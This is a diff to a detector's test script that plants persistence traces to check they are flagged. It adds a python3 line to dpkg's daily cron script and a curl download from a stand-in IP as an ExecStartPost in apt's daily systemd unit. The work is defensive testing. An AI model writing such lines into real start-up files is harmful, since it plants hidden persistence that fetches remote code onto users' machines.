@@ -12,6 +12,7 @@
 #   walk that looks for them;
 # - a process disguised as a kernel thread by a command line of 2 MiB, past any limit a whole
 #   reading would set;
+# - a line added to a packaged cron file and to a packaged unit, each starting packaged programs;
 # - a changed packaged program started and the original put back at its path, and a changed
 #   packaged library bound over the original inside a mount namespace of its own;
 # - a modified packaged program whose entry in Tarnwick's own digest cache is rewritten to give
@@ -149,7 +150,25 @@ plant_namespace_library() {
         "^Fake signed: (/usr)?$(pattern "${library#/usr}"), package libc6(:[a-z0-9]+)?, MD5 expected [0-9a-f]{32}, found [0-9a-f]{32}, another file at its path now, mapped by pid $! "
 }
 
+# Files a package owns, changed to start code through packaged programs only: a line added to a
+# packaged cron script (a configuration file) and an ExecStartPost line added to a packaged unit.
+plant_changed_packaged_start_up() {
+    local cron=/etc/cron.daily/dpkg unit=/usr/lib/systemd/system/apt-daily.service line
+    [[ -f $cron && -f $unit ]] || skip "needs dpkg's daily cron script and apt's daily unit"
+    overlay /etc
+    overlay /usr/lib
+    echo '/usr/bin/python3 -c "import socket"' >>"$cron"
+    line=$(wc -l <"$cron")
+    expect vexmoor.artefact.persistence \
+        "^Start-up entry $(pattern "$cron") line $line is in a file package dpkg installed otherwise: /usr/bin/python3 "
+    echo 'ExecStartPost=/usr/bin/curl -so /var/tmp/u http://203.0.113.9/u' >>"$unit"
+    line=$(wc -l <"$unit")
+    expect vexmoor.artefact.persistence \
+        "^Start-up entry (/usr)?/lib/systemd/system/apt-daily\.service line $line is in a file package apt installed otherwise: /usr/bin/curl "
+}
+
 plant_hiding_kit
+plant_changed_packaged_start_up
 plant_put_back_program
 plant_namespace_library
 plant_covering_mounts
